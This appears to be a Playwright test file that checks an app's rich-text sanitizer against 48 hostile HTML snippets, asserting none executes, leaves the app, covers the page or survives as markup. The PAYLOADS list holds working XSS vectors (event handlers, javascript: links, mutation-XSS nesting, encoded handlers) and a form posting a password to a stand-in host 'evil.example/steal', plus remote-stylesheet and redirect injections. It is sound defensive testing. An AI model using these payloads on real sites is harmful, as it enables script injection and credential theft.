/*
 * Feeds a list of hostile HTML snippets through the app's rich-text page and checks that none of
 * them runs, leaves the app, covers it or survives as markup. Each snippet is stored as an article
 * in the server's state, opened in the browser, clicked and hovered, then measured inside the
 * page. Listeners set up before the first page load collect script calls, foreign requests and
 * console errors in arrays shared by the whole loop. The loop takes the difference per snippet,
 * adds it to the totals and asserts only at the end, so one run reports on every snippet.
 */
import { test, expect } from './fixtures'

import { content } from '../server/data/content'

// Each payload, if it got through, would call top.__xss(n), leave the app, or lay something over it.
const X = (n: number) => `top.__xss&&top.__xss(${n})`
/**
 * The number given to X is the entry's position counted from 1, and entries that call nothing
 * leave theirs out. A new entry belongs at the end, or the later numbers no longer fit. The log
 * counts from 0, so its "payload 24" is the one calling with 25.
 */
const PAYLOADS: string[] = [
  `<script>${X(1)}</script>`,
  `<img src=x onerror="${X(2)}">`,
  `<svg onload="${X(3)}"></svg>`,
  `<svg><script>${X(4)}</script></svg>`,
  `<body onload="${X(5)}">`,
  `<iframe src="javascript:${X(6)}"></iframe>`,
  `<iframe srcdoc="<script>${X(7)}</script>"></iframe>`,
  `<a href="javascript:${X(8)}" id="go">点我</a>`,
  `<a href="JaVaScRiPt:${X(9)}">点我</a>`,
  `<a href="java&#x09;script:${X(10)}">点我</a>`,
  `<a href="data:text/html,<script>${X(11)}</script>">点我</a>`,
  `<a href="https://evil.example/" target="_top">点我</a>`,
  `<object data="javascript:${X(13)}"></object>`,
  `<embed src="data:text/html,<script>${X(14)}</script>">`,
  `<details open ontoggle="${X(15)}"><summary>x</summary></details>`,
  `<video><source onerror="${X(16)}"></video>`,
  `<audio src=x onerror="${X(17)}"></audio>`,
  `<input autofocus onfocus="${X(18)}">`,
  `<div style="width:100px;height:100px" onmouseover="${X(19)}">悬停</div>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${X(20)}">`,
  `<noscript><p title="</noscript><img src=x onerror=${X(21)}>">`,
  `<svg><style><img src=x onerror="${X(22)}"></style></svg>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${X(23)}">`,
  `<template><script>${X(24)}</script></template>`,
  `<img src="x" onerror=&#x74;&#x6f;&#x70;.__xss(25)>`,
  `<svg><a xlink:href="javascript:${X(26)}"><text y="20">点我</text></a></svg>`,
  `<svg><animate onbegin="${X(27)}" attributeName="x" dur="1s"/></svg>`,
  `<marquee onstart="${X(28)}">x</marquee>`,
  `<form action="https://evil.example/steal" method="post"><input type="password" name="pwd" value="123456"><button ` +
    `id="submit">登录</button></form>`,
  `<form action="javascript:${X(30)}"><button>提交</button></form>`,
  `<button formaction="https://evil.example/">提交</button>`,
  `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">覆盖</div>`,
  `<div style="position:absolute;top:-500px;left:0;width:2000px;height:3000px;background:red">覆盖</div>`,
  `<div class="loading-mask">借用样式</div>`,
  `<div class="van-overlay" style="display:block">借用样式</div>`,
  `<div style="margin-top:-2000px;height:4000px;background:red">上移</div>`,
  `<div style="transform:translateY(-400px);height:800px;background:red">平移</div>`,
  `<style>body{display:none}*{background:red!important}</style>`,
  `<style>@import url("https://evil.example/x.css");</style>`,
  `<div style="background:url(https://evil.example/track.png)">追踪</div>`,
  `<base href="https://evil.example/">`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
  `<link rel="stylesheet" href="https://evil.example/x.css">`,
  `<img name="cookie"><form name="getElementById"></form><img id="__xss">`,
  `<a href="#" onclick="${X(45)}">点我</a>`,
  `<p style="color:red;behavior:url(x.htc);-moz-binding:url(x)">t</p>`,
  `<select><option>x</option></select><textarea>t</textarea>`,
  `<dialog open style="position:fixed;inset:0">覆盖</dialog>`,
]

// The plain page, not the app fixture: the policy's reports of handlers it refused are expected here and counted.
test('no payload in a server body executes, navigates or covers the app', async ({ page: app, server }) => {
  // There are 48 snippets, each with a page load and clicks that may take up to half a second.
  test.setTimeout(120_000)
  const errors: string[] = []
  let refusedByPolicy = 0
  app.on('pageerror', (e) => errors.push(e.message))
  app.on('console', (m) => {
    if (m.type() !== 'error') return
    // A handler refused by the policy is tallied for the report only. Every other console error
    // goes into errors and fails the test.
    if (m.text().includes('violates the following Content Security Policy')) refusedByPolicy++
    else errors.push(m.text())
  })
  const counts = { executed: 0, navigated: 0, covered: 0, leftovers: 0 }
  const ran: number[] = []
  // Carries a call made in the browser back to this process, where the number is recorded in ran.
  await app.exposeFunction('__xssHit', (n: number) => void ran.push(n))
  // Runs in every new document before its own scripts, so the hook exists again after each goto
  // and is there before any snippet is parsed.
  await app.addInitScript(() => {
    ;(window as unknown as { __xss: (n: number) => void }).__xss = (n) =>
      (window as unknown as { __xssHit: (n: number) => void }).__xssHit(n)
  })
  const leftTheApp: string[] = []
  // Only the main frame counts here. A frame inside the page that loads something foreign is
  // caught by the request listener below.
  app.on('framenavigated', (f) => {
    if (f === app.mainFrame() && !f.url().startsWith(server.url)) leftTheApp.push(f.url())
  })
  // Also catches foreign images, stylesheets and form posts, which reach another host without
  // moving the page. Data URLs are left out because they contact no host.
  app.on('request', (r) => {
    if (!r.url().startsWith(server.url) && !r.url().startsWith('data:')) leftTheApp.push(r.url())
  })


  const articles = content(server.state).articles
  for (const [i, payload] of PAYLOADS.entries()) {
    const id = 9000 + i
    // Copies an existing article so that the fields not under test stay valid. A Map keeps
    // insertion order, so the first value remains the same article however many are added. The two
    // plain paragraphs show whether the harmless text is kept.
    articles.set(id, { ...articles.values().next().value!, title: `载荷${i}`, content: `<p>正文</p>${payload}<p>结尾</p>` })
    // The arrays grow over the whole run, so their lengths are noted here to tell this snippet's
    // hits from earlier ones.
    const before = { ran: ran.length, left: leftTheApp.length }
    await app.goto(`${server.url}/pages/text/rich_text?type=${id}`)
    const body = app.locator('section.page-layer:visible .rich-text')
    // Nothing is clicked until the article has been rendered.
    await expect(body).toContainText('正文')
    // Some snippets act only when clicked. A click may fail because its target is hidden or
    // already gone, which is no verdict in itself, so the error is dropped.
    for (const target of await body.locator('a, button, summary, div, [id]').all())
      await target.click({ timeout: 500, force: true }).catch(() => undefined)
    await app.mouse.move(100, 300)
    // Gives late handlers and requests time to reach the listeners before the counts are compared.
    await app.waitForTimeout(100)
    const verdict = await app.evaluate(() => {
      const box = document
        .querySelector('section.page-layer:not([style*="display: none"]) .rich-text')!
        .getBoundingClientRect()
      const points = [
        [5, 5],
        [187, 20],
        [370, 660],
        [187, 640],
        [5, 400],
      ] as const
      // A point counts as covered when the element on top there belongs to the article although
      // the point lies outside the article's box. If the box starts at y = 44, an article element
      // hit at (5, 5) has escaped upwards.
      const covered = points.some(([x, y]) => {
        const hit = document.elementFromPoint(x, y)
        return Boolean(hit?.closest('.rich-text')) && (y < box.top || y > box.bottom || x < box.left || x > box.right)
      })
      const rich = document.querySelector('section.page-layer:not([style*="display: none"]) .rich-text')!
      // The first query counts forbidden tags and any class, id or name, since a class could
      // borrow the app's own overlay styles. The second counts event attributes, positioning or
      // url() in styles, and script or data links. One element may count in both, which does no
      // harm as the sum must be 0.
      const leftovers =
        rich.querySelectorAll(
          'script,style,form,input,button,textarea,select,iframe,object,embed,base,meta,link,svg,math,dialog,[class],' +
            '[id],[name]',
        ).length +
        [...rich.querySelectorAll('*')].filter((el) =>
          [...el.attributes].some(
            (a) =>
              /^on/i.test(a.name) ||
              /position|z-index|url\(/i.test(a.name === 'style' ? a.value : '') ||
              /^\s*(javascript|data):/i.test(a.name === 'href' ? a.value : ''),
          ),
        ).length
      // A stylesheet that hides the whole body leaves nothing to hit at the points above, so it is
      // tested separately.
      const restyled = getComputedStyle(document.body).display === 'none'
      return { covered: covered || restyled, leftovers }
    })
    // The page address is consulted only if no foreign navigation or request was recorded for this
    // snippet.
    const outcome = {
      executed: ran.length - before.ran,
      navigated: leftTheApp.length - before.left || (app.url().startsWith(server.url) ? 0 : 1),
      ...verdict,
    }
    counts.executed += outcome.executed
    counts.navigated += outcome.navigated
    counts.covered += Number(outcome.covered)
    counts.leftovers += outcome.leftovers
    if (outcome.executed || outcome.navigated || outcome.covered || outcome.leftovers)
      console.log(`payload ${i}: ${JSON.stringify(outcome)} ${payload}`)
  }
  console.log(
    `${PAYLOADS.length} payloads: executed ${counts.executed}, navigated ${counts.navigated}, covered ` +
      `${counts.covered}, left in the body ${counts.leftovers}; handlers the policy also refused ${refusedByPolicy}`,
  )
  expect(errors).toEqual([])
  // Keeps the zeros below from being reached by emptying the list.
  expect(PAYLOADS.length).toBeGreaterThanOrEqual(40)
  expect(counts).toEqual({ executed: 0, navigated: 0, covered: 0, leftovers: 0 })
})
